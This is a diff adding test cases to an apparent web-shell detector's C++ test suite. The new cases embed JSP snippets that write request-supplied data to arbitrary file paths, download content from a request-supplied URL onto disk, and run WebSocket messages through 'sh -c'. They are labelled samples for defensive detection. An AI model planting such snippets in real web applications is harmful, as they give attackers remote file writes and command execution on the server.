@@ -87,6 +87,21 @@ INSTANTIATE_TEST_SUITE_P(
                  "<%(new java.io.FileOutputStream(application.getRealPath(\"/\") + request.getParameter(\"f\")))"
                  ".write(request.getParameter(\"c\").getBytes());%>",
                  Strength::kBlack, "file_write", 1},
+        FlowCase{"WriteOnNewStreamWithoutParentheses", "a.jsp",
+                 "<%new java.io.FileOutputStream(application.getRealPath(\"/\")+request.getParameter(\"f\"))"
+                 ".write(java.util.Base64.getDecoder().decode(request.getParameter(\"c\")));%>",
+                 Strength::kBlack, "file_write"},
+        FlowCase{"DownloadedBytesWrittenToRequestPath", "a.jsp",
+                 "<% java.io.InputStream in = new java.net.URL(request.getParameter(\"u\")).openStream();\n"
+                 "byte[] b = new byte[4096]; java.io.ByteArrayOutputStream o = new java.io.ByteArrayOutputStream();\n"
+                 "int n; while ((n = in.read(b)) != -1) o.write(b, 0, n);\n"
+                 "new java.io.FileOutputStream(request.getParameter(\"f\")).write(o.toByteArray()); %>",
+                 Strength::kBlack, "file_write", 4},
+        FlowCase{"WebSocketMessageToShell", "a.jsp",
+                 "<%! public static class E extends javax.websocket.Endpoint {\n"
+                 "  public void onMessage(String s) { try { Runtime.getRuntime().exec(new String[]{\"sh\", \"-c\", s}); }"
+                 " catch (Exception e) {} } } %>\n<% String p = request.getParameter(\"path\"); %>",
+                 Strength::kBlack, "command", 2},
         FlowCase{"WriteThroughWriterChain", "a.jsp",
                  "<% String p = request.getParameter(\"p\");\n"
                  "java.io.PrintWriter w = new java.io.PrintWriter(new java.io.FileWriter(p));\n"
